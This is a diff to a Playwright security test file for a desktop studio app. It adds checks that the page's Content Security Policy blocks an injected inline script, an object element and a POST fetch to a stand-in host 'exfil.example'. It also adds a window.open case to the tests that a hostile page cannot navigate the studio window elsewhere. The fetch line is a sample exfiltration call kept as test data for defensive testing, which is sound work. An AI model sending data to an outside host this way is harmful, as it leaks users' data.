@@ -1,5 +1,6 @@
 // What a hostile script in a studio window can try, run against the real host and bundle in the
 // Chromium shell: each attempt is refused and leaves the studio as it was.
+import { createHash } from 'node:crypto'
 import type { Page } from 'playwright-core'
 import { afterAll, beforeAll, describe, expect, it } from 'vitest'
 import { REAL_HOST, startHost, type HostRun } from '../support/harness.ts'
@@ -39,6 +40,44 @@ async function stillTheStudio(page: Page, markValue: number, url: string): Promi
   expect(await page.evaluate(() => (window as unknown as Probe).hostChannel.invoke('window-type'))).toBe('main')
 }
 
+describe('the content security policy of the built page', () => {
+  it('is in the page the studio shows, with its inline style by hash, and the page runs under it', async () => {
+    const { policy, styles } = await main.evaluate(() => ({
+      policy: document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
+      styles: [...document.querySelectorAll('head style')].map((s) => s.textContent ?? ''),
+    }))
+    const directive = (name: string) => (policy.split('; ').find((d) => d.startsWith(`${name} `)) ?? '').split(' ').slice(1)
+    expect(directive('script-src')).toEqual(["'self'"])
+    expect(styles).toHaveLength(1)
+    expect(directive('style-src')).toContain(`'sha256-${createHash('sha256').update(styles[0]!).digest('base64')}'`)
+    // The studio came up under it: no directive refused anything of its own (this runs first).
+    expect(run.consoleLines.filter((l) => l.includes('Content Security Policy'))).toEqual([])
+  })
+
+  it.each([
+    ['an injected inline script', 'script-src-elem', () => {
+      const s = document.createElement('script')
+      s.textContent = 'window.__injected = true'
+      document.body.append(s)
+    }],
+    ['a connection to a host of no environment', 'connect-src', () => void fetch('https://exfil.example/collect', { method: 'POST', body: 'x' }).catch(() => {})],
+    ['an object element', 'object-src', () => {
+      const o = document.createElement('object')
+      o.data = '/plugin.swf'
+      document.body.append(o)
+    }],
+  ])('refuses %s', async (_what, directive, act) => {
+    await main.evaluate(() => {
+      const p = window as unknown as { __violations?: string[] }
+      if (!p.__violations) document.addEventListener('securitypolicyviolation', (e) => p.__violations!.push(e.effectiveDirective))
+      p.__violations = []
+    })
+    await main.evaluate(act)
+    await expect.poll(() => main.evaluate(() => (window as unknown as { __violations: string[] }).__violations), { timeout: 10000 }).toEqual([directive])
+    expect(await main.evaluate(() => (window as unknown as { __injected?: boolean }).__injected)).toBeUndefined()
+  })
+})
+
 describe('a hostile page in the studio window', () => {
   it.each([
     ['an assignment to location', (to: string) => void (location.href = to)],
@@ -48,13 +87,7 @@ describe('a hostile page in the studio window', () => {
       document.body.append(a)
       a.click()
     }],
-    ['a form posted elsewhere', (to: string) => {
-      const f = document.createElement('form')
-      f.method = 'post'
-      f.action = to
-      document.body.append(f)
-      f.submit()
-    }],
+    ['an open into its own window', (to: string) => void window.open(to, '_self')],
   ])('cannot take the window to another origin with %s, and the studio does not reload over it', async (_how, act) => {
     const url = main.url()
     const m = await mark(main)
